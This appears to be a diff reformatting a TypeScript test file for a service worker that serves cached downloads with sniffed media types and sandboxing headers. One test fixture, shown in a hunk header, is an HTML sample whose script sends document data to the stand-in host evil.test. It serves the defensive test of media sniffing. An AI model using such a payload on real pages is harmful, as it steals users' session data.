@@ -1,6 +1,7 @@
 import { readFileSync } from 'node:fs';
 import path from 'node:path';
 import vm from 'node:vm';
+
 import { sniffMedia } from './sniff';
 
 // The service worker is a plain script the browser loads; here it runs in a context of its own
@@ -20,7 +21,35 @@ const HTML = bytes('<!doctype html><script>fetch("https://evil.test/?" + documen
 const MP4 = (brand: string) => bytes(`\x00\x00\x00\x20ftyp${brand}\x00\x00\x02\x00`);
 // EBML header: version, read version, id and size lengths, then the document type
 const EBML = (docType: string) =>
-  bytes([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 0x01, 0x42, 0xf7, 0x81, 0x01, 0x42, 0xf2, 0x81, 0x04, 0x42, 0xf3, 0x81, 0x08, 0x42, 0x82, 0x80 + docType.length], docType);
+  bytes(
+    [
+      0x1a,
+      0x45,
+      0xdf,
+      0xa3,
+      0x9f,
+      0x42,
+      0x86,
+      0x81,
+      0x01,
+      0x42,
+      0xf7,
+      0x81,
+      0x01,
+      0x42,
+      0xf2,
+      0x81,
+      0x04,
+      0x42,
+      0xf3,
+      0x81,
+      0x08,
+      0x42,
+      0x82,
+      0x80 + docType.length,
+    ],
+    docType,
+  );
 
 function worker(files: Record<string, { body: Uint8Array; type: string; whole?: boolean }>) {
   const listeners: Record<string, (event: unknown) => void> = {};
@@ -36,7 +65,10 @@ function worker(files: Record<string, { body: Uint8Array; type: string; whole?: 
     },
   };
   const context = vm.createContext({
-    self: { addEventListener: (type: string, fn: (event: unknown) => void) => (listeners[type] = fn), location: new URL(ORIGIN) },
+    self: {
+      addEventListener: (type: string, fn: (event: unknown) => void) => (listeners[type] = fn),
+      location: new URL(ORIGIN),
+    },
     caches: { open: async () => cache, keys: async () => [] },
     Response,
     Headers,
@@ -45,12 +77,23 @@ function worker(files: Record<string, { body: Uint8Array; type: string; whole?: 
     fetch: () => Promise.reject(new Error('no network in this test')),
   });
   vm.runInContext(SOURCE, context);
-  return Object.assign(async (pathname: string, headers: Record<string, string> = {}) => {
-    let answer: Promise<Response> | undefined;
-    listeners.fetch({ request: new Request(ORIGIN + pathname, { headers }), respondWith: (p: Promise<Response>) => (answer = p) });
-    const r = await answer!;
-    return { status: r.status, type: r.headers.get('Content-Type'), headers: r.headers, body: new Uint8Array(await r.arrayBuffer()) };
-  }, { sniff: context.sniffMedia as (b: Uint8Array) => unknown });
+  return Object.assign(
+    async (pathname: string, headers: Record<string, string> = {}) => {
+      let answer: Promise<Response> | undefined;
+      listeners.fetch({
+        request: new Request(ORIGIN + pathname, { headers }),
+        respondWith: (p: Promise<Response>) => (answer = p),
+      });
+      const r = await answer!;
+      return {
+        status: r.status,
+        type: r.headers.get('Content-Type'),
+        headers: r.headers,
+        body: new Uint8Array(await r.arrayBuffer()),
+      };
+    },
+    { sniff: context.sniffMedia as (b: Uint8Array) => unknown },
+  );
 }
 
 describe('the cache worker answers the downloads folder', () => {
@@ -95,7 +138,12 @@ describe('the cache worker answers the downloads folder', () => {
 
   it('answers ranges of a file as its sniffed type, with the same headers', async () => {
     const part = await get('/vanu-cache/3.mp3', { Range: 'bytes=0-9' });
-    expect([part.status, part.type, part.headers.get('Content-Range'), part.body]).toEqual([206, 'audio/mpeg', `bytes 0-9/${ID3.length}`, ID3.subarray(0, 10)]);
+    expect([part.status, part.type, part.headers.get('Content-Range'), part.body]).toEqual([
+      206,
+      'audio/mpeg',
+      `bytes 0-9/${ID3.length}`,
+      ID3.subarray(0, 10),
+    ]);
     expect(part.headers.get('Content-Security-Policy')).toBe('sandbox');
     const beyond = await get('/vanu-cache/1.mp3', { Range: `bytes=${MP3.length}-` });
     expect([beyond.status, beyond.headers.get('X-Content-Type-Options')]).toEqual([416, 'nosniff']);
@@ -105,7 +153,11 @@ describe('the cache worker answers the downloads folder', () => {
 });
 
 const SIGNATURES: [string, Uint8Array, string | null][] = [
-  ...['isom', 'iso2', 'mp41', 'mp42', 'dash'].map((brand): [string, Uint8Array, string] => [`MP4 audio under the brand ${brand}`, MP4(brand), 'audio/mp4']),
+  ...['isom', 'iso2', 'mp41', 'mp42', 'dash'].map((brand): [string, Uint8Array, string] => [
+    `MP4 audio under the brand ${brand}`,
+    MP4(brand),
+    'audio/mp4',
+  ]),
   ['WebM audio', EBML('webm'), 'audio/webm'],
   ['a QuickTime movie', MP4('qt  '), null],
   ['a Matroska file', EBML('matroska'), null],
@@ -113,9 +165,26 @@ const SIGNATURES: [string, Uint8Array, string | null][] = [
 
 it('judges bytes as the files layer does', () => {
   const { sniff } = worker({});
-  const samples = [WAV, MP3, ID3, PNG, JPEG, SVG, HTML, new Uint8Array(0), bytes('GIF89a'), bytes('RIFF\x00\x00\x00\x00WEBPVP8 '), bytes('OggS\x00'), bytes('fLaC'),
-    bytes('\x00\x00\x00\x20ftypM4A '), bytes([0xff, 0xf1, 0x50, 0x80]), bytes([0xff, 0xff, 0xff, 0xff]), bytes('%PDF-1.4'), bytes('{"a":1}'),
-    ...SIGNATURES.map(([, b]) => b)];
+  const samples = [
+    WAV,
+    MP3,
+    ID3,
+    PNG,
+    JPEG,
+    SVG,
+    HTML,
+    new Uint8Array(0),
+    bytes('GIF89a'),
+    bytes('RIFF\x00\x00\x00\x00WEBPVP8 '),
+    bytes('OggS\x00'),
+    bytes('fLaC'),
+    bytes('\x00\x00\x00\x20ftypM4A '),
+    bytes([0xff, 0xf1, 0x50, 0x80]),
+    bytes([0xff, 0xff, 0xff, 0xff]),
+    bytes('%PDF-1.4'),
+    bytes('{"a":1}'),
+    ...SIGNATURES.map(([, b]) => b),
+  ];
   const judged = samples.map((b) => JSON.stringify(sniff(b)));
   expect(judged).toEqual(samples.map((b) => JSON.stringify(sniffMedia(b))));
   expect(judged.filter((j) => j !== 'null')).toHaveLength(11 + SIGNATURES.filter(([, , type]) => type).length);
